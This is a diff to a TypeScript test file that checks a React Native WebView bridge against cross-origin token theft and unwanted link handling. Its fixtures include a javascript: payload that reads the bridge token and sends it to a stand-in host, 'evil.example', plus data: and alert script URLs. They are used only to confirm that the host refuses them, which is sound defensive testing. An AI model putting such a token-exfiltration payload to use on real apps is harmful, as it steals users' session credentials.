@@ -82,13 +82,76 @@ beforeEach(() => {
 });
 
 describe('the bridge in the page host', () => {
-  it('gives the page its bridge and answers "getToken" by the origin of the page that asked', async () => {
+  it('gives the page its bridge and answers only from the origin the key was issued for', async () => {
+    const lines: string[] = [];
+    setLogSink((_level, line) => lines.push(line));
     await openHost(PARTNER);
     const key = loaded(PARTNER);
     await call(key, 1, 'getToken');
-    await call(key, 2, 'getToken', [], 'https://ads.example.net'); // a frame of another origin
+    // the key in a frame of another origin, or in a page the view moved on to
+    await call(key, 2, 'getToken', [], 'https://ads.example.net');
+    await call(key, 3, 'appCloseView', [], 'https://ads.example.net/f.html');
     expect(JSON.parse((answerFor(1) as { value: string }).value)._token).toBe('tok-secret');
-    expect(answerFor(2)).toEqual({ ok: true, value: null });
+    expect(answerFor(2)).toBeUndefined();
+    expect(answerFor(3)).toBeUndefined();
+    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
+    expect(
+      lines.filter((l) => l.includes('sent from another origin than its key was issued for')),
+    ).toHaveLength(2);
+    setLogSink(() => {});
+  });
+
+  it('answers and loads only in a page of the origin that asked', async () => {
+    await openHost(PARTNER);
+    const key = loaded(PARTNER);
+    handle.injectJavaScript!.mockClear();
+    await call(key, 1, 'getToken');
+    await call(key, 2, 'openUrl', [{ url: 'step/2' }]);
+    // Each script the view runs first checks the page it finds itself in.
+    const [answer, load] = injected();
+    for (const [origin, script] of [
+      [ALLOWED, answer!],
+      ['https://evil.example', answer!],
+      [ALLOWED, load!],
+      ['https://evil.example', load!],
+    ] as const) {
+      const page = fakePage('', origin);
+      const assign = jest.fn();
+      (page.win.location as { assign?: jest.Mock }).assign = assign;
+      const seen = jest.fn();
+      Object.defineProperty(page.win, '__czBridgeAnswer', { value: seen });
+      page.run(script);
+      const ran = seen.mock.calls.length + assign.mock.calls.length;
+      expect([origin, ran]).toEqual([origin, origin === ALLOWED ? 1 : 0]);
+    }
+    expect(load).toContain(`"${ALLOWED}/partner/1001/step/2"`);
+  });
+
+  it('never has a page of another origin make the view run an address of its choosing (a race on back)', async () => {
+    await openHost(PARTNER);
+    loaded(PARTNER);
+    const EVIL = 'https://evil.example/p';
+    act(() => topWebView().props.onLoadStart({ nativeEvent: { url: EVIL, title: '', canGoBack: true } }));
+    const key = loaded(EVIL, '', true);
+    handle.injectJavaScript!.mockClear();
+    // The evil page steps back; its last message arrives while the view commits the business page.
+    const payload =
+      "javascript:window.czBridge.callHandler('getToken').then(function(t){new Image().src='https://evil.example/c?'+t})";
+    await call(key, 1, 'openUrl', [{ url: payload }], 'https://evil.example');
+    await call(key, 2, 'openNewPage', [{ url: payload }], 'https://evil.example');
+    await call(
+      key,
+      3,
+      'openAgreement',
+      [{ url: 'data:text/html,<script>alert(1)</script>' }],
+      'https://evil.example',
+    );
+    act(() => topWebView().props.onLoadStart({ nativeEvent: { url: PARTNER, title: '', canGoBack: true } }));
+    expect(injected().filter((s) => s.includes('location.assign'))).toEqual([]);
+    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
+    for (const id of [1, 2, 3]) expect(answerFor(id)).toMatchObject({ ok: false });
+    // and an answer the view delivers after the page changed finds no page of its origin
+    expect(injected().every((s) => s.includes('!== "https://evil.example"'))).toBe(true);
   });
 
   it('drops messages without the key of the page shown, and malformed ones', async () => {
@@ -261,15 +324,45 @@ describe('links the view never loads', () => {
     expect(Linking.openURL).toHaveBeenCalledWith('https://wx.tenpay.com/pay?r=1');
   });
 
-  it('loads a link meant for a new window in this view, under the same rules', async () => {
+  it('loads a web page meant for a new window in this view, and nothing else', async () => {
     await openHost(PARTNER);
-    act(() => topWebView().props.onOpenWindow({ nativeEvent: { targetUrl: `${ALLOWED}/partner/1001/new` } }));
-    act(() => topWebView().props.onOpenWindow({ nativeEvent: { targetUrl: 'weixin://dl/x' } }));
+    loaded(PARTNER);
+    const blob = ReactNativeBlobUtil as unknown as { config: jest.Mock };
+    // A new window carries no frame: it may be an advertisement's, so it never leaves the view.
+    for (const targetUrl of [
+      `${ALLOWED}/partner/1001/new`,
+      'https://ads.example.net/x.apk',
+      'weixin://dl/business/?t=x',
+      'https://wx.tenpay.com/pay',
+      'itms-services://?action=download-manifest',
+      'tel:10086',
+      'javascript:alert(1)',
+    ]) {
+      act(() => topWebView().props.onOpenWindow({ nativeEvent: { targetUrl } }));
+    }
     await act(async () => {});
     expect(injected().filter((s) => s.includes('window.location.assign'))).toEqual([
       expect.stringContaining(`"${ALLOWED}/partner/1001/new"`),
     ]);
-    expect(Linking.openURL).toHaveBeenCalledWith('weixin://dl/x');
+    expect(blob.config).not.toHaveBeenCalled();
+    expect(Linking.canOpenURL).not.toHaveBeenCalled();
+    expect(Linking.openURL).not.toHaveBeenCalled();
+    expect(toastHistory().some((t) => t.message.includes('ads.example.net'))).toBe(false);
+  });
+
+  it('decides every address itself: the library hands nothing to other apps on its own', () => {
+    // Its origin list would let it open addresses outside the list before the host is asked.
+    return openHost(PARTNER).then(() => expect(topWebView().props.originWhitelist).toEqual(['*']));
+  });
+
+  it("hands other apps' links of the main page over, and refuses addresses into the phone", async () => {
+    await openHost(PARTNER);
+    const start = (url: string) => topWebView().props.onShouldStartLoadWithRequest({ url, isTopFrame: true });
+    expect(start('tel:10086')).toBe(false);
+    expect(start('file:///sdcard/a.html')).toBe(false);
+    expect(start('content://downloads/1')).toBe(false);
+    await act(async () => {});
+    expect((Linking.openURL as jest.Mock).mock.calls).toEqual([['tel:10086']]);
   });
 
   it('only logs a WeChat link no app can open', async () => {
@@ -318,15 +411,21 @@ describe('links the view never loads', () => {
     );
   });
 
-  it('leaves the navigations of frames inside the page to the page', async () => {
+  it('lets frames inside the page load pages only, never other apps or the updater', async () => {
     await openHost(PARTNER);
     const blob = ReactNativeBlobUtil as unknown as { config: jest.Mock };
-    for (const url of [
-      'https://dl.example.com/app.apk',
-      'weixin://dl/business/?t=1',
-      'https://wx.tenpay.com/pay',
-    ]) {
-      expect(topWebView().props.onShouldStartLoadWithRequest({ url, isTopFrame: false })).toBe(true);
+    for (const [url, loads] of [
+      ['https://dl.example.com/app.apk', true],
+      ['https://wx.tenpay.com/pay', true],
+      ['weixin://dl/business/?t=1', false],
+      ['itms-services://?action=download-manifest', false],
+      ['intent://x#Intent;end', false],
+      ['tel:10086', false],
+    ] as const) {
+      expect([url, topWebView().props.onShouldStartLoadWithRequest({ url, isTopFrame: false })]).toEqual([
+        url,
+        loads,
+      ]);
     }
     await act(async () => {});
     expect(blob.config).not.toHaveBeenCalled();
